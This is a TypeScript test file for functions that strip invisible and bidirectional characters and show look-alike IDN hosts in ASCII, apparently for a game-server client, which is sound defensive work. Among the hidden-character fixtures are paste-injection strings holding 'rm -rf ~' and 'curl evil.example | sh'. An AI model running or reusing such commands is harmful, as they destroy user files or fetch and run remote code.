import { domainToASCII, domainToUnicode } from 'node:url';

import * as fc from 'fast-check';

import {
  displayHost,
  displayOrigin,
  displayText,
  displayUrlHost,
  hasHiddenCharacters,
  hostForms,
  serverText,
  withoutBidiControls,
} from './displayText';
import { foldForSearch } from './serverFilter';
import { texts } from '@/texts';

const CONTROLS = ['\u061C', '\u200E', '\u200F', '\u202A', '\u202B', '\u202C', '\u202D', '\u202E', '\u2066', '\u2067', '\u2068', '\u2069'];

describe('displayText', () => {
  it('removes every bidirectional control and nothing else', () => {
    expect(withoutBidiControls(`play.\u202E56552:moc.live\u202C`)).toBe('play.56552:moc.live');
    expect(withoutBidiControls(CONTROLS.join('a'))).toBe('a'.repeat(CONTROLS.length - 1));
    // Neighbours of the ranges and other invisible characters are left alone.
    expect(withoutBidiControls('\u061B\u200D\u2029\u202F\u2065\u206A')).toBe('\u061B\u200D\u2029\u202F\u2065\u206A');
  });

  it.each([
    ['a short text', 'Survie', 40, 'Survie'],
    ['exactly the bound', 'x'.repeat(40), 40, 'x'.repeat(40)],
    ['one past the bound', 'x'.repeat(41), 40, `${'x'.repeat(39)}…`],
    ['controls do not count', `${'\u202E'.repeat(10)}${'x'.repeat(40)}`, 40, 'x'.repeat(40)],
    ['astral characters count once and are never split', '😀'.repeat(5), 3, '😀😀…'],
  ])('%s', (_, text, max, shown) => {
    expect(displayText(text, max)).toBe(shown);
  });

  it('cuts a 200 kB field to 200 characters', () => {
    const shown = serverText('é'.repeat(200_000));
    expect(Array.from(shown)).toHaveLength(200);
    expect(shown.endsWith('é…')).toBe(true);
  });

  it('never leaves a control or more than the bound (any Unicode)', () => {
    fc.assert(
      fc.property(fc.array(fc.oneof(fc.constantFrom(...CONTROLS), fc.string({ unit: 'grapheme' }))), fc.integer({ min: 1, max: 50 }), (parts, max) => {
        const shown = displayText(parts.join(''), max);
        expect(CONTROLS.some((c) => shown.includes(c))).toBe(false);
        expect(Array.from(shown).length).toBeLessThanOrEqual(max);
      }),
      { seed: 7, numRuns: 500 },
    );
  });
});

describe('hasHiddenCharacters', () => {
  it.each([
    ['a newline', 'play.example.org:25565\nrm -rf ~'],
    ['a carriage return', 'play.example.org\r'],
    ['a tab', 'play\t.example.org'],
    ['the end of a bracketed paste', 'play.example.org:25565\u001B[201~curl evil.example | sh'],
    ['NUL', 'play\u0000.example.org'],
    ['DEL', 'play\u007F.example.org'],
    ['a C1 control (NEL)', 'play\u0085.example.org'],
    ['the last C1 control', 'play\u009F.example.org'],
    ['a line separator', 'play\u2028.example.org'],
    ['a paragraph separator', 'play\u2029.example.org'],
    ['a zero-width space', 'play\u200B.example.org'],
    ['a zero-width non-joiner', 'play\u200C.example.org'],
    ['a zero-width joiner', 'play\u200D.example.org'],
    ['a word joiner', 'play\u2060.example.org'],
    ['a byte-order mark', '\uFEFFplay.example.org'],
    ['a soft hyphen', 'play\u00AD.example.org'],
    ['a tag character', 'play.example.org\u{E0041}'],
    ...CONTROLS.map((c) => [`the bidirectional control U+${c.codePointAt(0)!.toString(16).toUpperCase().padStart(4, '0')}`, `play.${c}example.org`]),
  ])('finds %s', (_, text) => {
    expect(hasHiddenCharacters(text)).toBe(true);
  });

  it.each([
    ['a host and port', 'play.example.org:25565'],
    ['an IPv6 address', '[2001:db8::1]:25565'],
    ['letters of any script, and spaces', 'münchen.example ×  аpi.example 中文'],
    ['the neighbours of the ranges', '\u0020\u007E\u00A0\u00AC\u00AE\u061B\u061D\u200A\u202F\u205F\u2070\uFEFE\uFFFC'],
    ['an emoji with its astral neighbours', '😀\u{E1000}\u{DFFFF}'],
    ['300 characters', `${'a'.repeat(290)}.org:25565`],
  ])('finds nothing in %s', (_, text) => {
    expect(hasHiddenCharacters(text)).toBe(false);
  });
});

const hex = (c: string) => `U+${c.codePointAt(0)!.toString(16).toUpperCase().padStart(4, '0')}`;

// Unicode's Default_Ignorable_Code_Point, the ends of each of its ranges and a few inside:
// what the search ignores, what the clipboard refuses, and (but for the joiners and the
// presentation selectors, which make the glyphs around them) what a shown text leaves out.
const INVISIBLE = [
  ...['\u00AD', '\u034F', '\u061C', '\u115F', '\u1160', '\u17B4', '\u17B5', '\u180B', '\u180D', '\u180E', '\u180F'],
  ...['\u200B', '\u200F', '\u202A', '\u202E', '\u2060', '\u2064', '\u2065', '\u206F', '\u3164'],
  ...['\uFE00', '\uFE0D', '\uFEFF', '\uFFA0', '\uFFF0', '\uFFF8', '\u{1BCA0}', '\u{1BCA3}', '\u{1D173}', '\u{1D17A}'],
  ...['\u{E0000}', '\u{E0001}', '\u{E0020}', '\u{E0041}', '\u{E007F}', '\u{E0100}', '\u{E01EF}', '\u{E01F0}', '\u{E0FFF}'],
];
const SHAPING = ['\u200C', '\u200D', '\uFE0E', '\uFE0F'];
// Next to those ranges, and drawn.
const VISIBLE = [
  ...['\u00AC', '\u00AE', '\u0350', '\u061B', '\u061D', '\u115E', '\u1161', '\u17B3', '\u17B6', '\u180A', '\u1810'],
  ...['\u200A', '\u2027', '\u202F', '\u205F', '\u2070', '\u3163', '\u3165', '\uFE10', '\uFEFE', '\uFF9F', '\uFFA1', '\uFFFC'],
  ...['\u{1BC9F}', '\u{1BCA4}', '\u{1D172}', '\u{1D17B}', '\u{DFFFF}', '\u{E1000}'],
];

describe('the characters that draw nothing, one list for the card, the search and the clipboard', () => {
  it.each([...INVISIBLE, ...SHAPING].map((c) => [hex(c), c]))('%s inside "Valheim"', (_, c) => {
    const text = `Val${c}heim`;
    expect(foldForSearch(text)).toBe('valheim');
    expect(hasHiddenCharacters(`play.example.org${c}`)).toBe(true);
    expect(serverText(text)).toBe(SHAPING.includes(c) ? text : 'Valheim');
  });

  it.each(VISIBLE.map((c) => [hex(c), c]))('%s is shown and copied', (_, c) => {
    expect(serverText(`Val${c}heim`)).toBe(`Val${c}heim`);
    expect(hasHiddenCharacters(`Val${c}heim`)).toBe(false);
  });

  it('keeps the emoji made with joiners and selectors whole on the card, and finds the word beside them', () => {
    const name = '👨\u200D👩\u200D👧 ⚔\uFE0F Valheim';
    expect(serverText(name)).toBe(name);
    expect(foldForSearch(name)).toBe('👨👩👧 ⚔ valheim');
  });

  it('shows what comes after 300 invisible characters, inside the 200-character cut', () => {
    const name = `${'\u{E0041}'.repeat(300)}Valheim`;
    expect(serverText(name)).toBe('Valheim');
    expect(foldForSearch(serverText(name))).toBe('valheim');
  });
});

describe('displayHost and displayOrigin', () => {
  it.each([
    ['xn--pi-6kc.korvalo.app', 'xn--pi-6kc.korvalo.app (аpi.korvalo.app)'],
    ['аpi.korvalo.app', 'xn--pi-6kc.korvalo.app (аpi.korvalo.app)'],
    ['API.Korvalo.app', 'api.korvalo.app'],
    ['xn--mnchen-3ya.de', 'xn--mnchen-3ya.de (münchen.de)'],
    ['xn--zz.example', 'xn--zz.example'],
    ['127.0.0.1', '127.0.0.1'],
  ])('%s', (host, shown) => {
    expect(displayHost(host)).toBe(shown);
  });

  it('gives the forms Node gives (UTS #46 too), whichever form the host comes in, and refuses what Node refuses', () => {
    // Capitals and full-width letters are mapped; ß and ς are read otherwise by IDNA 2003; a
    // joiner with no virama before it is refused by both. (ẞ is left out: Node before Unicode
    // 15.1 maps it to "ss", tr46 to ß.)
    const letter = fc.constantFrom(...'abkz09éüñçаросеяαβλ中文한ÉЯΛＡｂ１ßς\u200D');
    const label = fc.array(letter, { minLength: 1, maxLength: 10 }).map((cs) => cs.join(''));
    fc.assert(
      fc.property(fc.array(label, { minLength: 1, maxLength: 3 }), (labels) => {
        const host = `${labels.join('.')}.example`;
        const ascii = domainToASCII(host);
        if (ascii === '') {
          expect(hostForms(host)).toEqual({ refused: expect.stringMatching(/^Nom d'hôte invalide : /) });
          return;
        }
        const unicode = domainToUnicode(ascii);
        const expected = ascii === unicode ? ascii : `${ascii} (${unicode})`;
        if (/[ßς]/.test(unicode)) {
          expect(hostForms(host)).toEqual({ refused: texts.errors.host.ambiguous(host) });
        } else {
          expect(displayHost(host)).toBe(expected);
        }
        // In ASCII form a host is one host to every reader.
        expect(displayHost(ascii)).toBe(expected);
      }),
      { seed: 11, numRuns: 1000 },
    );
  });

  it.each([
    ['full-width letters', 'ＡＰＩ.korvalo.app', 'api.korvalo.app', 'api.korvalo.app'],
    ['an ideographic full stop', 'api。korvalo.app', 'api.korvalo.app', 'api.korvalo.app'],
    ['capitals of another script', 'МИР.example', 'xn--h1ahn.example', 'мир.example'],
    ['a Cyrillic look-alike', 'аpi.korvalo.app', 'xn--pi-6kc.korvalo.app', 'аpi.korvalo.app'],
    ['an encoded ß, one host to every reader', 'xn--strae-oqa.example', 'xn--strae-oqa.example', 'straße.example'],
    ['a loopback address in full-width digits', '１２７．０．０．１', '127.0.0.1', '127.0.0.1'],
  ])('reads %s as the network does', (_name, host, ascii, unicode) => {
    expect(hostForms(host)).toEqual({ ascii, unicode });
  });

  it.each([
    ['ß, "ss" to IDNA 2003', 'straße.example', texts.errors.host.ambiguous('straße.example')],
    ['a capital ẞ, "ss" to IDNA 2003', 'ẞ.example', texts.errors.host.ambiguous('ẞ.example')],
    ['ς, "σ" to IDNA 2003', 'ς.example', texts.errors.host.ambiguous('ς.example')],
    ['a joiner after a virama, dropped by IDNA 2003', 'क्\u200Dष.example', texts.errors.host.ambiguous('क्<U+200D>ष.example')],
    ['a non-joiner after a virama, dropped by IDNA 2003', 'क्\u200Cष.example', texts.errors.host.ambiguous('क्<U+200C>ष.example')],
    ['a joiner elsewhere', 'a\u200Db.example', texts.errors.host.invalid('a<U+200D>b.example')],
    ['a non-joiner elsewhere', 'a\u200Cb.example', texts.errors.host.invalid('a<U+200C>b.example')],
    ['bad punycode', 'xn--zz.example', texts.errors.host.invalid('xn--zz.example')],
    ['a label of both directions', 'a\u05D0.example', texts.errors.host.invalid('a\u05D0.example')],
    ['a right-to-left label beside one that starts with a digit', '\u05D0.1a.example', texts.errors.host.invalid('\u05D0.1a.example')],
  ])('refuses a host with %s, and shows it as it came', (_name, host, message) => {
    expect(hostForms(host)).toEqual({ refused: message });
    expect(displayHost(host)).toBe(host);
  });

  it('shows an origin in its ASCII form, the Unicode form after it when they differ', () => {
    expect(displayOrigin(new URL('https://аpi.korvalo.app:8443/v1?x#y'))).toBe(
      'https://xn--pi-6kc.korvalo.app:8443 (https://аpi.korvalo.app:8443)',
    );
    expect(displayOrigin(new URL('https://user:pass@api.korvalo.app/v1'))).toBe('https://api.korvalo.app');
    expect(displayUrlHost(new URL('https://user:pass@dl.korvalo.app:8443/k.apk'))).toBe('dl.korvalo.app:8443');
    expect(displayUrlHost(new URL('http://[::1]/k.apk'))).toBe('[::1]');
  });
});
